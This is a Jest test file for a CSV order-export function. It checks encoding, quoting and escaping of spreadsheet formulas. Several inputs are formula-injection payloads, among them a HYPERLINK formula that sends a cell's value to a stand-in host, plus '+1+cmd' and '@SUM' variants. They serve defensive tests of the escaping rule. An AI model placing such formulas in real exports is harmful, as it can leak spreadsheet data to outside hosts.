/*
 * Checks the CSV text for a list of orders: a byte order mark, a header line, then one numbered
 * row per order with semicolons between fields. Two rules on field text get most of the cases:
 * quoting for characters that would break the row, and a leading apostrophe for text that a
 * spreadsheet could run as a formula. Rows are compared as whole strings, so a field in the wrong
 * column fails too.
 */
import { buildCsv, fmtDate } from '../../../lib/format/csv';

/**
 * The expected rows below follow this column order. The first column is the order's position in
 * the list, counted from 1.
 */
const HEADER = '#;Téléphone client;Adresse client;Statut;Date début;Date fin;Prix';

describe('buildCsv', () => {
  it('writes two orders byte for byte: the mark, three lines, no line feed at the end', () => {
    const text = buildCsv([
      {
        clientPhone: '0551234567',
        address: 'حي 5; عمارة 3',
        statusName: 'مكتمل',
        dateStart: '2025-03-07 09:00:00',
        dateEnd: '2025-03-07 11:30:00',
        price: '2500',
      },
      {},
    ]);
    // The second order is empty, yet its row keeps all seven fields: missing texts and dates are
    // blank, while a missing price becomes 0.
    const expected = `\uFEFF${HEADER}\n1;0551234567;"حي 5; عمارة 3";مكتمل;2025-03-07;2025-03-07;2500\n2;;;;;;0`;
    expect(Buffer.from(text, 'utf8')).toEqual(Buffer.from(expected, 'utf8'));
    // These three bytes are U+FEFF in UTF-8, by which Excel recognises the encoding; without them
    // the Arabic and accented text could come out garbled.
    expect([...Buffer.from(text, 'utf8').subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it.each([
    { name: 'a double quote is doubled inside quotes', address: '12 "B"', field: '"12 ""B"""' },
    { name: 'a line feed is quoted', address: 'حي\nالبدر', field: '"حي\nالبدر"' },
    // A reader may start a new row at a bare carriage return too.
    { name: 'a bare carriage return is quoted', address: 'a\rb', field: '"a\rb"' },
    { name: 'a carriage return and line feed are quoted', address: 'a\r\nb', field: '"a\r\nb"' },
    { name: 'a comma needs no quotes', address: 'حي، القبة, 5', field: 'حي، القبة, 5' },
  ])('$name', ({ address, field }) => {
    // Inner quotes are doubled before the outer pair is added, so 12 "B" becomes "12 ""B""". A
    // comma is ordinary text here because the separator is a semicolon.
    expect(buildCsv([{ address }])).toBe(`\uFEFF${HEADER}\n1;;${field};;;;0`);
  });

  // Text starting with =, @, a tab or a carriage return gets an apostrophe and quotes. After + or
  // - it depends on the rest: ASCII digits with at most one point form a plain number and stay as
  // they are, so -250.75 and +213555000111 pass through, while -2+3, +1e5 and a sign alone are
  // escaped. Only the first character triggers the rule.
  it.each([
    { name: 'a formula', text: '=1+1', field: `"'=1+1"` },
    {
      name: 'a link formula with quotes',
      text: '=HYPERLINK("http://x.test/?"&A1;"حي")',
      field: `"'=HYPERLINK(""http://x.test/?""&A1;""حي"")"`,
    },
    { name: 'an at sign first', text: '@SUM(A1:A9)', field: `"'@SUM(A1:A9)"` },
    { name: 'a tab first', text: '\t=1+1', field: `"'\t=1+1"` },
    { name: 'a carriage return first', text: '\r=1+1', field: `"'\r=1+1"` },
    { name: 'a plus sign with a formula', text: '+1+cmd', field: `"'+1+cmd"` },
    { name: 'a minus sign with a formula', text: '-2+3', field: `"'-2+3"` },
    { name: 'a minus sign with a call', text: '-SUM(A1)', field: `"'-SUM(A1)"` },
    { name: 'a number with two points', text: '-1.2.3', field: `"'-1.2.3"` },
    { name: 'a number in exponent form', text: '+1e5', field: `"'+1e5"` },
    { name: 'a sign alone', text: '-', field: `"'-"` },
    { name: 'a sign and a point', text: '+.', field: `"'+."` },
    { name: 'a sign and a blank', text: '- 5', field: `"'- 5"` },
    { name: 'a sign and Arabic-Indic digits', text: '+٢١٣', field: `"'+٢١٣"` },
    { name: 'a phone number with its country code', text: '+213555000111', field: '+213555000111' },
    { name: 'a negative amount', text: '-250.75', field: '-250.75' },
    { name: 'a signed whole number', text: '-5', field: '-5' },
    { name: 'a signed number ending in a point', text: '+5.', field: '+5.' },
    { name: 'a signed number starting with a point', text: '-.5', field: '-.5' },
    { name: 'a plain number', text: '2500', field: '2500' },
    { name: 'a formula sign after the first character', text: 'حي =1+1', field: 'حي =1+1' },
    { name: 'a blank before the sign', text: ' =1+1', field: ' =1+1' },
    { name: 'an apostrophe first', text: "'=1", field: "'=1" },
  ])('$name is written $field', ({ text, field }) => {
    // The same text goes into all four free-text columns, price included, so a column that skipped
    // the rule would show up.
    const row = buildCsv([{ clientPhone: text, address: text, statusName: text, price: text }]);
    expect(row.split('\n')[1]).toBe(`1;${field};${field};${field};;;${field}`);
  });

  it('a date whose day part is a formula is written as text', () => {
    // The date is cut at the blank first and the remaining day part is escaped after that. -3-1
    // starts with a sign but is not a plain number, so it gets the apostrophe too.
    const row = buildCsv([{ dateStart: '=1+1 09:00:00', dateEnd: '-3-1 10:00:00' }]);
    expect(row.split('\n')[1]).toBe(`1;;;;"'=1+1";"'-3-1";0`);
  });

  it('an empty list ends with the header line feed', () => {
    // The header always brings its own line feed and rows are merely joined by one, so an empty
    // list ends in a line feed while a filled one does not.
    expect(buildCsv([])).toBe(`\uFEFF${HEADER}\n`);
  });
});

describe('fmtDate', () => {
  it.each([
    { name: 'the day part of a date-time', input: '2025-03-07 09:00:00', expected: '2025-03-07' },
    { name: 'a day alone', input: '2025-03-07', expected: '2025-03-07' },
    { name: 'empty', input: '', expected: '' },
    { name: 'absent', input: undefined, expected: '' },
  ])('$name', ({ input, expected }) => {
    // An absent date gives empty text and not the word "undefined", which keeps the field blank in
    // the row.
    expect(fmtDate(input)).toBe(expected);
  });
});
